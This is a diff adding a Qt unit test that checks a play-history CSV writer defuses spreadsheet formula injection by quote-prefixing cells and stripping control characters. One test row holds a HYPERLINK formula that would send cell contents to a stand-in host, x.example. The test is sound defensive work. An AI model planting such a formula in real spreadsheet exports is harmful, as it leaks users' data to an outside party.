@@ -87,6 +87,54 @@ private slots:
         QCOMPARE(back.at(1).text, QStringLiteral("后一条"));
     }
 
+    // A text the shop's spreadsheet program would run as a formula is
+    // written as a text cell; the history dialog still reads the text.
+    void cellsNeverRunAsFormulas_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QByteArray>("cell");
+        QTest::addColumn<QString>("back");
+        const QString link = QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")");
+        QTest::newRow("=")
+            << link << QStringLiteral("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"点我\"\")\"").toUtf8()
+            << link;
+        QTest::newRow("+") << "+1+1" << QByteArray("'+1+1") << "+1+1";
+        QTest::newRow("-") << "-5折" << QStringLiteral("'-5折").toUtf8() << "-5折";
+        QTest::newRow("@") << "@SUM(A1)" << QByteArray("'@SUM(A1)") << "@SUM(A1)";
+        QTest::newRow("tab") << "\t=1" << QByteArray("'\t=1") << "\t=1";
+        QTest::newRow("CR") << "\r=1" << QByteArray("\"'\r=1\"") << "\r=1";
+        QTest::newRow("quote before =") << "'=1" << QByteArray("''=1") << "'=1";
+        QTest::newRow("quote alone stays") << "'好'" << QStringLiteral("'好'").toUtf8() << "'好'";
+        QTest::newRow("sign inside stays") << "满100-20" << QStringLiteral("满100-20").toUtf8() << "满100-20";
+        QTest::newRow("NUL and escapes dropped")
+            << QStringLiteral("a") + QChar(0) + QStringLiteral("b\x1b[2J\x7f\u0085c") << QByteArray("ab[2Jc")
+            << "ab[2Jc";
+        QTest::newRow("control first, then =") << QStringLiteral("\x1b=1") << QByteArray("'=1") << "=1";
+    }
+    void cellsNeverRunAsFormulas()
+    {
+        QFETCH(QString, text);
+        QFETCH(QByteArray, cell);
+        QFETCH(QString, back);
+        QTemporaryDir dir;
+        PlayRecord r = record("2026-03-04 10:00:00", text, PlayRecord::Result::Failed, text);
+        r.voice = text;
+        QString error;
+        QVERIFY(PlayHistory::append(dir.path(), r, &error));
+        const QByteArray bytes = readFile(dir.path() + "/2026-03-04.csv");
+        const QByteArray row = QByteArray("2026-03-04 10:00:00,2.4,") + QStringLiteral("文字").toUtf8() +
+                               "," + cell + "," + cell + "," + QStringLiteral("失败").toUtf8() + "," + cell +
+                               "\r\n";
+        QVERIFY2(bytes.endsWith(row), bytes.constData());
+        int damaged = -1;
+        const QList<PlayRecord> read = PlayHistory::readDay(dir.path(), QDate(2026, 3, 4), &damaged);
+        QCOMPARE(damaged, 0);
+        QCOMPARE(read.size(), 1);
+        QCOMPARE(read.at(0).text, back);
+        QCOMPARE(read.at(0).voice, back);
+        QCOMPARE(read.at(0).reason, back);
+    }
+
     void damagedRowsArePassedOver()
     {
         QTemporaryDir dir;
